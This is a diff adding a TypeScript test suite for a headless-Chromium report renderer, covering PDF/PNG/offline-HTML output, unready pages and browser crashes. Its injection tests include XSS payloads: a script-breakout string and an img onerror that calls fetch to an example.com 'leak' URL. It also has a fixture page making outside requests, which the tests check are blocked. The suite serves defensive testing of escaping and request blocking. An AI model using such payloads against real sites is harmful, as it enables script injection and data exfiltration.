@@ -1,0 +1,202 @@
+// The renderer on the built pages: PDF (A4, page count), PNG and self-contained HTML of
+// every built page kind, blocked requests, unready pages, a browser that dies.
+import { afterAll, beforeAll, describe, expect, it } from "vitest";
+import { existsSync, mkdirSync, writeFileSync } from "node:fs";
+import { execFileSync } from "node:child_process";
+import path from "node:path";
+import { pathToFileURL } from "node:url";
+import { PDFDocument } from "pdf-lib";
+import type { Browser } from "playwright-core";
+import { RenderPool, RenderError } from "../../render/pool";
+import { launchChromium } from "../../render/chromium";
+import { PAGE_KINDS } from "../../render/pages";
+import { loadSamples, planSamples, type Sample } from "../../render/samples";
+import { DIST } from "../support/browser";
+
+const OUT = "/tmp/strivo-render-test";
+// A4 in points; Chromium rounds the page box to whole device pixels.
+const A4 = { width: 595.28, height: 841.89 };
+
+let pool: RenderPool;
+let samples: Sample[];
+let viewer: Browser;
+
+beforeAll(async () => {
+  mkdirSync(OUT, { recursive: true });
+  pool = new RenderPool({ dist: DIST, size: 4 });
+  samples = await loadSamples();
+  viewer = await launchChromium();
+});
+
+afterAll(async () => {
+  await pool?.close();
+  await viewer?.close();
+});
+
+const childPids = () =>
+  execFileSync("ps", ["-o", "pid=", "--ppid", String(process.pid)], { encoding: "utf8" })
+    .split("\n")
+    .map(Number)
+    .filter(Boolean);
+
+const sample = (name: string) => samples.find((s) => s.name === name)!.value;
+
+async function pdfPages(bytes: Buffer): Promise<{ width: number; height: number }[]> {
+  const doc = await PDFDocument.load(bytes);
+  return doc.getPages().map((p) => p.getSize());
+}
+
+function pngSize(bytes: Buffer): { width: number; height: number } {
+  expect(bytes.subarray(1, 4).toString("latin1")).toBe("PNG");
+  return { width: bytes.readUInt32BE(16), height: bytes.readUInt32BE(20) };
+}
+
+/** Opens an HTML file from disk and returns its text and every request other than data URLs. */
+async function openOffline(file: string): Promise<{ text: string; requests: string[] }> {
+  const context = await viewer.newContext({ offline: true });
+  const page = await context.newPage();
+  const requests: string[] = [];
+  const url = pathToFileURL(file).href;
+  page.on("request", (r) => {
+    if (!r.url().startsWith("data:") && r.url() !== url) requests.push(r.url());
+  });
+  page.on("dialog", (d) => void d.dismiss());
+  await page.goto(url, { waitUntil: "load" });
+  await page.waitForSelector("html[data-report-ready]", { state: "attached", timeout: 15000 });
+  const text = await page.evaluate(() => document.body.innerText);
+  await context.close();
+  return { text, requests };
+}
+
+describe("every built page kind", () => {
+  const jobs = () => planSamples(samples, DIST).jobs;
+  // One sample per page kind keeps the run short; the demo renders them all.
+  const kinds = PAGE_KINDS.filter((k) => existsSync(path.join(DIST, k.file))).map((k) => k.name);
+
+  it("has at least the module page and the standalone pages built", () => {
+    expect(kinds).toEqual(expect.arrayContaining(["module", "gait", "detailed", "run", "gait-comparison", "run-comparison"]));
+  });
+
+  it.each(kinds)("%s: PDF on A4, PNG at least the page's width, HTML that shows the same text offline", async (kind) => {
+    const job = jobs().find((j) => j.kind.name === kind)!;
+    expect(job).toBeDefined();
+    const [pdf, png, html] = await Promise.all(
+      (["pdf", "png", "html"] as const).map((format) => pool.render(job.sample.value, { page: kind, format, withText: format === "html" })),
+    );
+
+    const pages = await pdfPages(pdf.bytes);
+    expect(pages.length).toBeGreaterThanOrEqual(1);
+    for (const size of pages) {
+      expect(size.width).toBeCloseTo(A4.width, -1);
+      expect(Math.abs(size.height - A4.height)).toBeLessThan(2);
+    }
+    expect(pdf.contentType).toBe("application/pdf");
+
+    const picture = pngSize(png.bytes);
+    // A page wider than the window (a comparison of many tests) is captured whole.
+    expect(picture.width).toBeGreaterThanOrEqual(job.kind.width);
+    expect(picture.height).toBeGreaterThan(200);
+
+    const file = path.join(OUT, `${job.name}.html`);
+    writeFileSync(file, html.bytes);
+    const offline = await openOffline(file);
+    expect(offline.requests).toEqual([]);
+    expect(offline.text.trim().length).toBeGreaterThan(20);
+    expect(offline.text).toBe(html.text);
+    expect([pdf.warnings, png.warnings, html.warnings].flat().filter((w) => /blocked|script error/.test(w))).toEqual([]);
+  });
+
+  it("prints the whole module report on more pages than its first page alone", async () => {
+    const doc = sample("gait-two-sensors");
+    const [whole, first] = await Promise.all([pool.render(doc, { page: "module" }), pool.render(doc, { page: "module-1" })]);
+    const [w, f] = [await pdfPages(whole.bytes), await pdfPages(first.bytes)];
+    expect(f.length).toBeGreaterThanOrEqual(1);
+    expect(w.length).toBeGreaterThan(f.length);
+  });
+});
+
+describe("what a document can make the renderer do", () => {
+  it("shows a document's script text as text and fetches nothing it names", async () => {
+    const run = structuredClone(sample("run-sample")) as Record<string, any>;
+    run.info.name = `</script><img src="https://example.com/x.png"><script>document.title="pwned"</script>`;
+    run.comment = `<img src=x onerror="fetch('https://example.com/leak')">\u2028\u2029`;
+    for (const page of ["module", "run"]) {
+      const result = await pool.render(run, { page, format: "html", withText: true });
+      expect(result.text).toContain("</script><img");
+      expect(result.warnings.filter((w) => w.startsWith("blocked"))).toEqual([]);
+      expect(result.bytes.toString()).not.toContain('<script>document.title="pwned"</script>');
+    }
+  });
+
+  it("blocks a request the page itself makes outside the built pages", async () => {
+    const dir = path.join(OUT, "dist-leaky");
+    mkdirSync(path.join(dir, "report"), { recursive: true });
+    writeFileSync(
+      path.join(dir, "report/reportKesto.html"),
+      `<html><head></head><body><img src="https://example.com/a.png"><script>fetch("http://127.0.0.1:1/x").catch(function(){});document.documentElement.setAttribute("data-report-ready","")</script></body></html>`,
+    );
+    const leaky = new RenderPool({ dist: dir, size: 1 });
+    try {
+      const result = await leaky.render(sample("run-sample"), { page: "run", format: "pdf" });
+      expect(result.warnings.filter((w) => w.startsWith("blocked")).sort()).toEqual([
+        "blocked a request to http://127.0.0.1:1/x",
+        "blocked a request to https://example.com/a.png",
+      ]);
+    } finally {
+      await leaky.close();
+    }
+  });
+
+  it("fails a page that never signals ready with a clear message, then renders it with a fixed wait", async () => {
+    const dir = path.join(OUT, "dist-silent");
+    mkdirSync(path.join(dir, "report"), { recursive: true });
+    writeFileSync(path.join(dir, "report/reportKesto.html"), `<html><head></head><body><p>silent</p><script>alert("no data")</script></body></html>`);
+    const silent = new RenderPool({ dist: dir, size: 1, timeoutMs: 1500 });
+    try {
+      const err = await silent.render(sample("run-sample"), { page: "run" }).catch((e) => e);
+      expect(err).toBeInstanceOf(RenderError);
+      expect(err.code).toBe("timeout");
+      expect(err.message).toMatch(/did not signal that it is ready/);
+      const waited = await silent.render(sample("run-sample"), { page: "run", waitMs: 100, withText: true });
+      expect(waited.text).toBe("silent");
+      expect(waited.warnings).toEqual(["the page showed an alert, dismissed: no data"]);
+    } finally {
+      await silent.close();
+    }
+  });
+
+  it("reports a page that is not built", async () => {
+    const empty = new RenderPool({ dist: path.join(OUT, "nothing-here"), size: 1 });
+    const err = await empty.render(sample("run-sample"), { page: "run" }).catch((e) => e);
+    expect(err).toMatchObject({ code: "not-built" });
+    await empty.close();
+  });
+});
+
+describe("a browser that dies", () => {
+  it("is relaunched and the next render succeeds", async () => {
+    let pid: number | undefined;
+    const own = new RenderPool({
+      dist: DIST,
+      size: 2,
+      launch: async () => {
+        const before = childPids();
+        const browser = await launchChromium();
+        pid = childPids().find((p) => !before.includes(p));
+        return browser;
+      },
+    });
+    try {
+      const doc = sample("run-sample");
+      await own.render(doc, { page: "run" });
+      expect(pid).toBeDefined();
+      // A killed process is what a crash looks like from here.
+      process.kill(pid!, "SIGKILL");
+      const again = await own.render(doc, { page: "run" });
+      expect((await pdfPages(again.bytes)).length).toBeGreaterThanOrEqual(1);
+      expect(own.stats().browserLaunches).toBe(2);
+    } finally {
+      await own.close();
+    }
+  });
+});
